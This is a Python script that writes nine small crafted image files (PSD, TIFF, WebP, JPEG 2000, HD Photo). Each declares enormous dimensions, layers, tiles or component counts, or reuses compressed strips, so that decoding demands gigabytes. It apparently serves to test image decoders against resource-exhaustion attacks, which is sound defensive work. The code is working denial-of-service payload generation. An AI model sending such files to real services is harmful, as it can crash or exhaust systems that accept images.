#!/usr/bin/python3
"""Writes small files that ask a reader for gigabytes, one per shape of attack, into a folder.

    make_hostile_files.py OUTDIR

Each file is a few bytes to a few hundred kilobytes and declares a picture, a layer, tiles or
components that would take hundreds of megabytes to gigabytes to decode:

  psd-layer-30000.psd       a 64 x 64 document whose one layer is 30000 x 30000, with channel
                            lengths of 0xFFFFFFF0 (far more than the file holds)
  tiff-shared-deflate.tif   30000 x 30000 grey, one Deflate strip per row, all rows pointing
                            at the same 100 bytes
  tiff-shared-lzw.tif       the same as RGB with LZW
  tiff-shared-packbits.tif  the same as grey with PackBits
  tiff-deflate-bomb.tif     20000 x 20000 grey in Deflate strips of zeros (each byte of the
                            file inflates to a thousand)
  webp-16384.webp           58 bytes declaring a lossless 16384 x 16384 picture
  j2k-tiles.j2k             a 91-byte code stream of 1024 x 51 pixels in 1 x 1 tiles
  jp2-16384-components.jp2  a 64 x 64 JP2 declaring 16384 components (49 KB of headers)
  hdp-32768.jxr             an HD Photo header of 32768 x 32767 before 16 x 16 pixels of data
"""
import struct
import sys
import zlib
from pathlib import Path


# ---- TIFF

def tiff(width, height, samples, compression, strip, strip_count, shared, extra_pad=0):
    """A little-endian TIFF with one strip per row; shared: every row points at one strip."""
    entries = []
    out = bytearray(b"II*\x00\x00\x00\x00\x00")
    data_at = len(out)
    if shared:
        out += strip
        offsets = [data_at] * strip_count
        counts = [len(strip)] * strip_count
    else:
        offsets, counts = [], []
        for piece in strip:
            offsets.append(len(out))
            counts.append(len(piece))
            out += piece
    if len(out) % 2:
        out += b"\x00"
    arrays_at = len(out)
    out += struct.pack("<%dI" % len(offsets), *offsets)
    counts_at = len(out)
    out += struct.pack("<%dI" % len(counts), *counts)
    bits_at = len(out)
    out += struct.pack("<%dH" % samples, *([8] * samples))
    rows_per_strip = height // len(offsets)

    def entry(tag, typ, count, value):
        entries.append(struct.pack("<HHII", tag, typ, count, value))

    entry(256, 4, 1, width)
    entry(257, 4, 1, height)
    entry(258, 3, samples, bits_at if samples > 2 else 8)
    entry(259, 3, 1, compression)
    entry(262, 3, 1, 2 if samples == 3 else 1)
    entry(273, 4, len(offsets), arrays_at)
    entry(277, 3, 1, samples)
    entry(278, 4, 1, rows_per_strip)
    entry(279, 4, len(counts), counts_at)
    ifd_at = len(out)
    out += struct.pack("<H", len(entries)) + b"".join(entries) + struct.pack("<I", 0)
    out[4:8] = struct.pack("<I", ifd_at)
    return bytes(out)


def lzw_encode(data):
    """TIFF LZW (MSB first, code width growing one code early)."""
    table = {bytes([i]): i for i in range(256)}
    next_code, width = 258, 9
    bits, nbits, out = 0, 0, bytearray()

    def put(code):
        nonlocal bits, nbits
        bits = (bits << width) | code
        nbits += width
        while nbits >= 8:
            nbits -= 8
            out.append((bits >> nbits) & 0xFF)

    put(256)
    w = b""
    for byte in data:
        wc = w + bytes([byte])
        if wc in table:
            w = wc
            continue
        put(table[w])
        table[wc] = next_code
        next_code += 1
        if next_code + 1 >= (1 << width) and width < 12:
            width += 1
        if next_code >= 4093:
            put(256)
            table = {bytes([i]): i for i in range(256)}
            next_code, width = 258, 9
        w = bytes([byte])
    if w:
        put(table[w])
    put(257)
    if nbits:
        out.append((bits << (8 - nbits)) & 0xFF)
    return bytes(out)


def packbits_zeros(length):
    out = bytearray()
    while length > 0:
        run = min(128, length)
        out += bytes([(257 - run) & 0xFF, 0])
        length -= run
    return bytes(out)


# ---- PSD

def psd_layer_bomb():
    width = height = 64
    out = bytearray(b"8BPS" + struct.pack(">H6xHIIHH", 1, 3, height, width, 8, 3))
    out += struct.pack(">I", 0)  # colour mode data
    out += struct.pack(">I", 0)  # image resources
    record = struct.pack(">iiiiH", 0, 0, 30000, 30000, 3)
    for channel in range(3):
        record += struct.pack(">hI", channel, 0xFFFFFFF0)
    record += b"8BIMnorm" + bytes([255, 0, 0, 0])
    extra = struct.pack(">I", 0) + struct.pack(">I", 0) + b"\x03bad"
    record += struct.pack(">I", len(extra)) + extra
    channel_data = struct.pack(">H", 0) * 3
    layer_info = struct.pack(">h", 1) + record + channel_data
    if len(layer_info) % 2:
        layer_info += b"\x00"
    layer_section = struct.pack(">I", len(layer_info)) + layer_info + struct.pack(">I", 0)
    out += struct.pack(">I", len(layer_section)) + layer_section
    # The merged picture: PackBits rows of one colour (two bytes each after the counts).
    out += struct.pack(">H", 1)
    out += struct.pack(">%dH" % (3 * height), *([2] * (3 * height)))
    out += bytes([(257 - 64) & 0xFF, 0x80]) * (3 * height)
    return bytes(out)


# ---- WebP

def webp_16384():
    side = 16384
    bits = (side - 1) | ((side - 1) << 14) | (0 << 28) | (0 << 29)
    vp8l = b"\x2f" + struct.pack("<I", bits) + bytes(range(1, 33))
    if len(vp8l) % 2:
        vp8l += b"\x00"
    chunk = b"VP8L" + struct.pack("<I", len(vp8l)) + vp8l
    riff = b"WEBP" + chunk
    data = b"RIFF" + struct.pack("<I", len(riff)) + riff
    return data[:58] if len(data) >= 58 else data + bytes(58 - len(data))


# ---- JPEG 2000

def siz(width, height, tile_w, tile_h, components):
    body = struct.pack(">HIIIIIIIIH", 0, width, height, 0, 0, tile_w, tile_h, 0, 0, components)
    body += b"\x07\x01\x01" * components
    return b"\xff\x51" + struct.pack(">H", len(body) + 2) + body


def code_stream_tail():
    cod = b"\xff\x52" + struct.pack(">HBBHBBBBBB", 12, 0, 0, 1, 0, 0, 4, 4, 0, 0)
    qcd = b"\xff\x5c" + struct.pack(">HBB", 4, 0x40, 0x48)
    sot = b"\xff\x90" + struct.pack(">HHIBB", 10, 0, 0, 0, 1)
    return cod + qcd + sot


def j2k_tiles():
    data = b"\xff\x4f" + siz(1024, 51, 1, 1, 1) + code_stream_tail()
    return data + b"\x00" * (91 - len(data)) if len(data) < 91 else data[:91]


def box(kind, payload):
    return struct.pack(">I", 8 + len(payload)) + kind + payload


def jp2_components():
    components = 16384
    ihdr = box(b"ihdr", struct.pack(">IIHBBBB", 64, 64, components, 7, 7, 0, 0))
    colr = box(b"colr", struct.pack(">BBBI", 1, 0, 0, 17))
    stream = b"\xff\x4f" + siz(64, 64, 64, 64, components) + code_stream_tail()
    stream += b"\x00" * 32 + b"\xff\xd9"
    return (box(b"jP  ", b"\r\n\x87\n") + box(b"ftyp", b"jp2 \x00\x00\x00\x00jp2 ")
            + box(b"jp2h", ihdr + colr) + box(b"jp2c", stream))


# ---- HD Photo: 16 x 16 pixels made by a reference encoder, headers patched to 32768 x 32767

HDP_16 = bytes.fromhex(
    "4949bc012000000024c3dd6f034efe4bb1853d77768dc90c0000000000000000080001bc01001000"
    "00000800000002bc0400010000000000000080bc0400010000001000000081bc0400010000001000"
    "000082bc0b00010000002506c04283bc0b00010000002506c042c0bc040001000000860000"
    "00c1bc0400010000005100000000000000574d50484f544f001145c071000f000f6000c000000c00"
    "0000c00000000001000000090024ffff000001017307504c81000001020000000000000000000000"
    "000000000000000000000000000001034720")


def hdp_32768():
    data = bytearray(HDP_16)
    data[0x42:0x46] = struct.pack("<I", 32768)  # container width
    data[0x4E:0x52] = struct.pack("<I", 32767)  # container height
    data[0x92:0x96] = struct.pack(">HH", 32767, 32766)  # image header, sides less one
    return bytes(data)


def main():
    out = Path(sys.argv[1])
    out.mkdir(parents=True, exist_ok=True)
    side = 30000
    files = {
        "psd-layer-30000.psd": psd_layer_bomb(),
        "tiff-shared-deflate.tif": tiff(side, side, 1, 8, zlib.compress(bytes(side), 9), side, True),
        "tiff-shared-lzw.tif": tiff(side, side, 3, 5, lzw_encode(bytes(3 * side)), side, True),
        "tiff-shared-packbits.tif": tiff(side, side, 1, 32773, packbits_zeros(side), side, True),
        "tiff-deflate-bomb.tif": tiff(20000, 20000, 1, 8,
                                      [zlib.compress(bytes(20000 * 400), 9)] * 50, 50, False),
        "webp-16384.webp": webp_16384(),
        "j2k-tiles.j2k": j2k_tiles(),
        "jp2-16384-components.jp2": jp2_components(),
        "hdp-32768.jxr": hdp_32768(),
    }
    for name, data in files.items():
        (out / name).write_bytes(data)
        print(name, len(data))


if __name__ == "__main__":
    main()
